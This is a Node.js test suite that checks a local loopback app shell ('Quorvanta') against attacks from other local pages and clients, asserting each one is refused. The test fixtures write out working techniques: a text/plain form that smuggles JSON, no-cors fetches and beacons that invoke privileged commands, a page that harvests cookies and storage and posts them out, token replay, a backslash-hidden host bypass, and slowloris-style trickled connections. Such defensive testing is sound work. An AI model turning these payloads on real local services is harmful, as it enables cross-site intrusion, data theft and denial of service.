// The loopback shell's boundary against other local clients: a page on another port of
// 127.0.0.1 in the same browser, raw requests without the page's origin, connections that
// trickle their request and a crowd of event streams.
import assert from 'node:assert/strict';
import { existsSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { createServer, request } from 'node:http';
import { connect } from 'node:net';
import { tmpdir } from 'node:os';
import { after, before, it } from 'node:test';

import { installBridge, invokeInPage, startBridgedPage, suite } from './harness.mjs';

// A raw request from Node, so headers are exactly what we set; fails after 15 s without answer.
function rawRequest(shell, { method = 'POST', path = '/__ipc/check_setup_status', headers = {}, body = '{}' } = {}) {
  return new Promise((resolve, reject) => {
    const req = request({ host: '127.0.0.1', port: shell.port, method, path, headers }, (res) => {
      let text = '';
      res.setEncoding('utf8');
      res.on('data', (chunk) => (text += chunk));
      res.on('end', () => resolve({ status: res.statusCode, headers: res.headers, text }));
    });
    req.on('error', reject);
    req.setTimeout(15_000, () => req.destroy(new Error(`no answer to ${path} within 15 s`)));
    req.end(method === 'GET' ? undefined : body);
  });
}

// Opens an event stream and answers its status once the head arrived; the stream stays open.
function openStream(shell, headers, path = '/__events') {
  return new Promise((resolve, reject) => {
    const req = request({ host: '127.0.0.1', port: shell.port, path, headers }, (res) => {
      res.resume();
      resolve({ status: res.statusCode, close: () => req.destroy() });
    });
    req.on('error', reject);
    req.end();
  });
}

// A page on another port that tries every request a page may send without a preflight.
function attackerPage(target, victimFile) {
  return `<!doctype html><html><body>
<form id="form" method="POST" enctype="text/plain" target="sink" action="${target}/__ipc/store.set">
<input name='{"key":"pwned","value":"form","pad":"' value='"}'></form>
<iframe name="sink"></iframe>
<script>
window.attack = async () => {
  const sent = [];
  const noCors = (command, body) =>
    fetch('${target}/__ipc/' + command, { method: 'POST', mode: 'no-cors', credentials: 'include', body })
      .then(() => sent.push(command + ': sent'), (e) => sent.push(command + ': ' + e.name));
  await noCors('create_conversation', JSON.stringify({ data: { title: 'pwned', model: 'x' } }));
  await noCors('backup_database', JSON.stringify({ destination: ${JSON.stringify(victimFile)} }));
  navigator.sendBeacon('${target}/__ipc/store.set', JSON.stringify({ key: 'pwned', value: 'beacon' }));
  // A JSON body needs a preflight, which the shell never grants.
  await fetch('${target}/__ipc/store.set', {
    method: 'POST', credentials: 'include', headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify({ key: 'pwned', value: 'cors' }),
  }).then(() => sent.push('cors: answered'), (e) => sent.push('cors: ' + e.name));
  return sent;
};
</script></body></html>`;
}

suite('the loopback shell against other local clients', () => {
  let shell;
  let opened;
  let close;
  // The user's own folder, outside the shell's, where its scripted dialogs point.
  const user = mkdtempSync(`${tmpdir()}/qv-user-`);
  const dialogScript = `${user}/dialogs.json`;

  before(async () => {
    ({ shell, opened, close } = await startBridgedPage({ env: { QUORVANTA_DIALOG_SCRIPT: dialogScript } }));
  });

  after(async () => {
    await close?.();
    rmSync(user, { recursive: true, force: true });
  });

  it('runs nothing for a page on another port of 127.0.0.1 in the same browser', async () => {
    const victimFile = `${shell.dirs.root}/victim.txt`;
    writeFileSync(victimFile, "the user's own file");
    const attacker = createServer((req, res) => {
      res.writeHead(200, { 'Content-Type': 'text/html' });
      res.end(attackerPage(shell.origin, victimFile));
    });
    await new Promise((resolve) => attacker.listen(0, '127.0.0.1', resolve));
    try {
      // The same browser context that opened the shell, as a user's browser would be.
      const page = await opened.context.newPage();
      await page.goto(`http://127.0.0.1:${attacker.address().port}/`, { waitUntil: 'load' });
      const sink = page.frame({ name: 'sink' });
      const shown = sink.waitForNavigation().then(
        () => 'shown',
        (error) => error.message,
      );
      await page.evaluate(() => document.getElementById('form').submit());
      // The shell's answer (a refusal, counted below) is not shown in the frame either.
      assert.match(await shown, /ERR_BLOCKED_BY_RESPONSE/);
      const sent = await page.evaluate(() => window.attack());
      assert.ok(sent.includes('cors: TypeError'), `the preflighted call was not blocked: ${sent}`);
      await page.close();
    } finally {
      attacker.close();
    }

    // The form, both no-cors calls and the beacon reached the shell and were refused there.
    const refused = shell
      .output()
      .split('\n')
      .filter((line) => line.includes('from another origin'));
    assert.ok(refused.length >= 4, `refusals logged:\n${refused.join('\n')}`);
    assert.deepEqual(await invokeInPage(opened.page, 'store.get', { key: 'pwned' }), { ok: true, value: null });
    assert.deepEqual(await invokeInPage(opened.page, 'list_conversations', { includeArchived: true }), {
      ok: true,
      value: [],
    });
    assert.equal(readFileSync(victimFile, 'utf8'), "the user's own file");
  });

  it('gives a page on another port nothing that admits a call or an event stream', async () => {
    // A local server on another port that notes every request the browser sends it, and a page
    // that notes everything it can read: the shell's address, its cookies, its own storage.
    const received = [];
    const harvester = createServer((req, res) => {
      received.push({ url: req.url, headers: req.headers });
      if (req.url.startsWith('/report')) {
        let body = '';
        req.on('data', (chunk) => (body += chunk));
        req.on('end', () => {
          received.push({ url: 'report', headers: { body } });
          res.end();
        });
        return;
      }
      res.writeHead(200, { 'Content-Type': 'text/html' });
      res.end(`<!doctype html><img src="/pixel.png"><script>
        window.harvest = async () => {
          const seen = { cookie: document.cookie, referrer: document.referrer, href: location.href,
            local: JSON.stringify(localStorage), session: JSON.stringify(sessionStorage) };
          const shell = await fetch('${shell.origin}/', { mode: 'no-cors', credentials: 'include' })
            .then((r) => r.type, (e) => e.name);
          await fetch('/report', { method: 'POST', body: JSON.stringify({ seen, shell }) });
          return seen;
        };
      </script>`);
    });
    await new Promise((resolve) => harvester.listen(0, '127.0.0.1', resolve));
    try {
      // The user came from the shell's own tab: the page there holds the token.
      const page = await opened.context.newPage();
      await page.goto(shell.url, { waitUntil: 'load' });
      await page.goto(`http://127.0.0.1:${harvester.address().port}/from-shell`, { waitUntil: 'load' });
      await page.evaluate(() => window.harvest());
      await page.close();
    } finally {
      harvester.close();
    }

    const values = new Set();
    for (const { url, headers } of received) {
      values.add(url);
      for (const value of Object.values(headers)) values.add(String(value));
    }
    for (const value of values) assert.ok(!value.includes(shell.token), `the token reached the other port: ${value}`);
    const cookieHeaders = received.map(({ headers }) => headers.cookie).filter(Boolean);
    assert.deepEqual(cookieHeaders, [], 'no cookie of the shell reached the other port');

    // Replayed by plain HTTP, every value it got, as a token, a cookie or a query, is refused.
    const json = { 'Content-Type': 'application/json' };
    const replays = [];
    for (const value of values) {
      const safe = value.replace(/[^\x20-\x7e]/g, '');
      replays.push({ headers: { ...json, 'X-Qv-Token': safe } });
      replays.push({ headers: { ...json, Cookie: safe } });
      replays.push({ headers: { ...json, Cookie: `qv_token=${safe}` } });
      replays.push({ path: `/__events?token=${encodeURIComponent(value)}`, stream: true });
      replays.push({ path: '/__events', stream: true, headers: { 'X-Qv-Token': safe } });
    }
    for (const { headers = {}, path, stream } of replays) {
      const answer = stream
        ? await openStream(shell, headers, path).then((s) => (s.close(), s))
        : await rawRequest(shell, {
            path: '/__ipc/store.set',
            headers,
            body: JSON.stringify({ path: 'settings.json', key: 'pwned', value: 'replay' }),
          });
      assert.ok([401, 403].includes(answer.status), `replay ${JSON.stringify({ headers, path })}: ${answer.status}`);
    }
    assert.deepEqual(await invokeInPage(opened.page, 'store.get', { key: 'pwned' }), { ok: true, value: null });
  });

  it('does not render inside a frame of another page', async () => {
    const framer = createServer((req, res) => {
      res.writeHead(200, { 'Content-Type': 'text/html' });
      // Even with the token in the address, neither copy may show.
      res.end(`<!doctype html><iframe name="plain" src="${shell.origin}/"></iframe>
        <iframe name="addressed" src="${shell.url}"></iframe>`);
    });
    await new Promise((resolve) => framer.listen(0, '127.0.0.1', resolve));
    try {
      const page = await opened.context.newPage();
      const blocked = [];
      page.on('console', (msg) => {
        if (/frame-ancestors|X-Frame-Options/.test(msg.text())) blocked.push(msg.text());
      });
      await page.goto(`http://127.0.0.1:${framer.address().port}/`, { waitUntil: 'load' });
      for (const name of ['plain', 'addressed']) {
        const frame = page.frame({ name });
        assert.ok(frame, `frame ${name}`);
        assert.ok(!frame.url().startsWith(shell.origin), `frame ${name} shows the shell: ${frame.url()}`);
        const text = await frame.evaluate(() => document.body?.innerText ?? '').catch(() => '');
        assert.doesNotMatch(text, /Quorvanta/, `frame ${name} rendered the page`);
      }
      assert.ok(blocked.length >= 2, `the browser noted the refusals: ${blocked.join('\n')}`);
      await page.close();
    } finally {
      framer.close();
    }
  });

  it('keeps working on a reload and a second visit, and shows a tab without the address how to get in', async () => {
    const page = await opened.context.newPage();
    const called = async () => {
      await installBridge(page);
      return invokeInPage(page, 'check_setup_status', {});
    };
    await page.goto(shell.url, { waitUntil: 'load' });
    assert.equal(new URL(page.url()).search, '');
    await page.reload({ waitUntil: 'load' });
    assert.deepEqual(await called(), { ok: true, value: { isComplete: true } }, 'after a reload');
    const events = await page.evaluate(async () => {
      const stop = await window.__qvBridge.listen('tray-new-chat', () => undefined);
      stop();
      return 'subscribed';
    });
    assert.equal(events, 'subscribed', 'the event stream opens after a reload');
    await page.goto(shell.url, { waitUntil: 'load' });
    assert.deepEqual(await called(), { ok: true, value: { isComplete: true } }, 'on a second visit');
    await page.close();

    // A new tab in the same browser, without the address: the page says how to get in.
    const stranger = await opened.context.newPage();
    await stranger.goto(`${shell.origin}/`, { waitUntil: 'load' });
    await stranger.getByRole('heading', { name: 'Open Quorvanta from its address' }).waitFor({ timeout: 15_000 });
    assert.match(
      await stranger.locator('body').innerText(),
      /Quorvanta loopback shell: http:\/\/127\.0\.0\.1:<port>\/\?token=/,
    );
    await stranger.goto(shell.url, { waitUntil: 'load' });
    await installBridge(stranger);
    assert.deepEqual(await invokeInPage(stranger, 'check_setup_status', {}), { ok: true, value: { isComplete: true } });
    await stranger.close();
  });

  it('refuses an http.fetch whose host hides behind a backslash, also as a redirect hop', async () => {
    // Where libcurl would connect for "http://localhost\\@127.0.0.2:P/": it must hear nothing.
    const reached = [];
    const elsewhere = createServer((req, res) => {
      reached.push(req.url);
      res.end('secret');
    });
    await new Promise((resolve) => elsewhere.listen(0, '127.0.0.2', resolve));
    const hidden = `http://localhost\\@127.0.0.2:${elsewhere.address().port}/`;
    const hop = createServer((req, res) => {
      res.writeHead(302, { Location: hidden });
      res.end();
    });
    await new Promise((resolve) => hop.listen(0, '127.0.0.1', resolve));
    try {
      const direct = await invokeInPage(opened.page, 'http.fetch', { url: hidden, method: 'GET', headers: [] });
      assert.deepEqual(direct, { ok: false, value: `url not allowed on the configured scope: ${hidden}` });

      const first = await invokeInPage(opened.page, 'http.fetch', {
        url: `http://localhost:${hop.address().port}/go`,
        method: 'GET',
        headers: [],
      });
      assert.equal(first.ok, true, JSON.stringify(first.value));
      const sent = await invokeInPage(opened.page, 'http.fetch_send', { rid: first.value });
      assert.deepEqual(sent, { ok: false, value: `url not allowed on the configured scope: ${hidden}` });
      assert.deepEqual(reached, [], 'the hidden host was asked');
    } finally {
      elsewhere.close();
      hop.close();
    }
  });

  it('backs up and stages a restore only where the user pointed a dialog', async () => {
    const picked = `${user}/picked.db`;
    const other = `${user}/other.db`;
    writeFileSync(dialogScript, JSON.stringify([picked, picked]));
    const denied = {
      category: 'permission',
      message: 'Access denied: the path was not chosen in a file dialog',
      recoverable: true,
      suggestion: 'Choose the file in the dialog and try again',
    };
    assert.deepEqual(await invokeInPage(opened.page, 'backup_database', { destination: other }), {
      ok: false,
      value: denied,
    });
    assert.equal(existsSync(other), false);

    assert.deepEqual(await invokeInPage(opened.page, 'dialog.save', {}), { ok: true, value: picked });
    const backup = await invokeInPage(opened.page, 'backup_database', { destination: picked });
    assert.equal(backup.ok, true, JSON.stringify(backup.value));
    assert.equal(backup.value.backup_path, picked);

    writeFileSync(other, readFileSync(picked));
    assert.deepEqual(await invokeInPage(opened.page, 'prepare_restore_database', { backupPath: other }), {
      ok: false,
      value: denied,
    });
    assert.deepEqual(await invokeInPage(opened.page, 'dialog.open', {}), { ok: true, value: picked });
    assert.deepEqual(await invokeInPage(opened.page, 'prepare_restore_database', { backupPath: picked }), {
      ok: true,
      value: true,
    });
    assert.ok(readFileSync(`${shell.dataDir}/local_llm.db.restore`).equals(readFileSync(picked)));
  });

  it('refuses calls by origin, token form and body type, and accepts the header token alone', async () => {
    const own = shell.origin;
    // Cookies admit nothing: the shell sets none, and one sent with the right value is ignored.
    const cookie = `qv_token=${shell.token}`;
    const token = { 'X-Qv-Token': shell.token };
    const json = { 'Content-Type': 'application/json' };
    const cases = [
      { name: 'header token, no Origin', headers: { ...json, ...token }, status: 200 },
      { name: 'header token with own Origin', headers: { ...json, ...token, Origin: own }, status: 200 },
      {
        name: 'header token with own Origin, JSON with charset',
        headers: { 'Content-Type': 'application/json; charset=UTF-8', ...token, Origin: own },
        status: 200,
      },
      { name: 'cookie with own Origin', headers: { ...json, Cookie: cookie, Origin: own }, status: 401 },
      { name: 'cookie without Origin', headers: { ...json, Cookie: cookie }, status: 401 },
      {
        name: 'token in the query of a call',
        path: `/__ipc/check_setup_status?token=${shell.token}`,
        headers: json,
        status: 401,
      },
      {
        name: 'cookie with another port',
        headers: { ...json, Cookie: cookie, Origin: 'http://127.0.0.1:1' },
        status: 403,
      },
      {
        name: 'header token with another Origin',
        headers: { ...json, ...token, Origin: 'http://evil.example' },
        status: 403,
      },
      {
        name: 'header token from a same-site fetch',
        headers: { ...json, ...token, Origin: own, 'Sec-Fetch-Site': 'same-site' },
        status: 403,
      },
      { name: 'text/plain body', headers: { 'Content-Type': 'text/plain', ...token, Origin: own }, status: 415 },
      {
        name: 'form body',
        headers: { 'Content-Type': 'application/x-www-form-urlencoded', ...token },
        status: 415,
      },
      { name: 'no body type', headers: token, status: 415 },
    ];
    for (const { name, path, headers, status } of cases) {
      const answer = await rawRequest(shell, { path, headers });
      assert.equal(answer.status, status, `${name}: ${answer.text}`);
      assert.equal(answer.headers['x-frame-options'], 'DENY', `${name}: framing refused`);
      if (status === 200) assert.deepEqual(JSON.parse(answer.text), { isComplete: true });
    }

    const streamCases = [
      {
        name: 'own page (token in the query, no Origin)',
        path: `/__events?token=${shell.token}`,
        headers: { 'Sec-Fetch-Site': 'same-origin' },
        status: 200,
      },
      { name: 'a client with the header token', headers: token, status: 200 },
      {
        name: 'own page with the cookie alone',
        headers: { Cookie: cookie, 'Sec-Fetch-Site': 'same-origin' },
        status: 401,
      },
      { name: 'a wrong token in the query', path: `/__events?token=${shell.token}0`, headers: {}, status: 401 },
      {
        name: 'another origin with the token',
        path: `/__events?token=${shell.token}`,
        headers: { Origin: 'http://127.0.0.1:1' },
        status: 403,
      },
      {
        name: 'an image on another port with the token',
        path: `/__events?token=${shell.token}`,
        headers: { 'Sec-Fetch-Site': 'same-site' },
        status: 403,
      },
    ];
    for (const { name, path, headers, status } of streamCases) {
      const stream = await openStream(shell, headers, path);
      stream.close();
      assert.equal(stream.status, status, `event stream, ${name}`);
    }
  });

  it('refuses binary-form arguments that are not UTF-8 as the JSON form does', async () => {
    const token = { 'X-Qv-Token': shell.token };
    const binary = await rawRequest(shell, {
      path: '/__ipc/save_temp_file',
      headers: {
        ...token,
        'Content-Type': 'application/octet-stream',
        'X-Qv-Args': '%7B%22fileName%22%3A%22a%FF.txt%22%7D',
        'X-Qv-Bytes-Key': 'fileData',
      },
      body: 'abc',
    });
    const json = await rawRequest(shell, {
      path: '/__ipc/save_temp_file',
      headers: { ...token, 'Content-Type': 'application/json' },
      body: Buffer.concat([Buffer.from('{"fileName":"a'), Buffer.from([0xff]), Buffer.from('.txt","fileData":[97]}')]),
    });
    assert.equal(binary.status, 400, binary.text);
    assert.match(binary.text, /^"invalid args for command `save_temp_file`: .*UTF-8/);
    assert.equal(binary.text, json.text);
  });

  it('answers the token address with the page itself, and any target not of its own paths with 400', async () => {
    // No redirect and no cookie: the page reads the token from its address itself.
    for (const path of [
      `/?token=${shell.token}`,
      `/chat/1?x=1&token=${shell.token}`,
      `//attacker.example/?token=${shell.token}`,
    ]) {
      const answer = await rawRequest(shell, { method: 'GET', path });
      assert.equal(answer.status, 200, path);
      assert.equal(answer.headers.location, undefined, path);
      assert.equal(answer.headers['set-cookie'], undefined, path);
      assert.match(answer.text, /<div id="root">/, path);
      assert.match(answer.headers['content-security-policy'], /frame-ancestors 'none'/, path);
      assert.equal(answer.headers['x-frame-options'], 'DENY', path);
      assert.equal(answer.headers['referrer-policy'], 'no-referrer', path);
    }
    // Absolute-form, authority-form and "*" targets name no path of the shell.
    for (const path of [`http://other.example/x?token=${shell.token}`, `http://127.0.0.1:${shell.port}/`, '*']) {
      const answer = await rawRequest(shell, { method: 'GET', path });
      assert.equal(answer.status, 400, path);
      assert.equal(answer.headers.location, undefined, path);
      assert.equal(answer.headers['x-frame-options'], 'DENY', path);
    }
  });

  it('closes connections that trickle their request and answers the page meanwhile', async () => {
    const slow = [];
    for (let i = 0; i < 60; i += 1) {
      const socket = connect(shell.port, '127.0.0.1');
      socket.on('error', () => undefined);
      slow.push({ socket, closed: new Promise((resolve) => socket.on('close', resolve)) });
    }
    // One header byte a second each: alive, but never a whole request.
    const trickle = setInterval(() => {
      for (const { socket } of slow) if (!socket.destroyed) socket.write('G');
    }, 1000);
    try {
      await new Promise((resolve) => setTimeout(resolve, 1500));
      assert.deepEqual(await invokeInPage(opened.page, 'check_setup_status', {}), {
        ok: true,
        value: { isComplete: true },
      });
      const fresh = await rawRequest(shell, {
        headers: { 'Content-Type': 'application/json', 'X-Qv-Token': shell.token },
      });
      assert.equal(fresh.status, 200, 'a call on a new connection answers');
      const unlisten = await opened.page.evaluate(async () => {
        const stop = await window.__qvBridge.listen('tray-new-chat', () => undefined);
        stop();
        return 'subscribed';
      });
      assert.equal(unlisten, 'subscribed');
      // The shell ends each of them after its head deadline, while they still trickle.
      const ended = Promise.all(slow.map(({ closed }) => closed));
      const limit = new Promise((_, reject) =>
        setTimeout(() => reject(new Error('slow connections still open')), 20_000),
      );
      await Promise.race([ended, limit]);
    } finally {
      clearInterval(trickle);
      for (const { socket } of slow) socket.destroy();
    }
  });

  it('bounds the open event streams and keeps answering calls while they are full', async () => {
    const streams = [];
    try {
      for (let i = 0; i < 20; i += 1) streams.push(await openStream(shell, { 'X-Qv-Token': shell.token }));
      const statuses = streams.map((s) => s.status);
      // The page holds streams of its own (as many as it listens to by then), so how many of
      // these are granted depends on how far it has come; some are, and the rest are refused.
      assert.ok(statuses.includes(503), `no stream was refused: ${statuses}`);
      assert.ok(statuses.includes(200), `no stream was granted: ${statuses}`);
      assert.ok(statuses.filter((s) => s === 200).length <= 16, `more streams than the bound: ${statuses}`);
      assert.deepEqual(await invokeInPage(opened.page, 'check_setup_status', {}), {
        ok: true,
        value: { isComplete: true },
      });
    } finally {
      for (const stream of streams) stream.close();
    }
  });
});
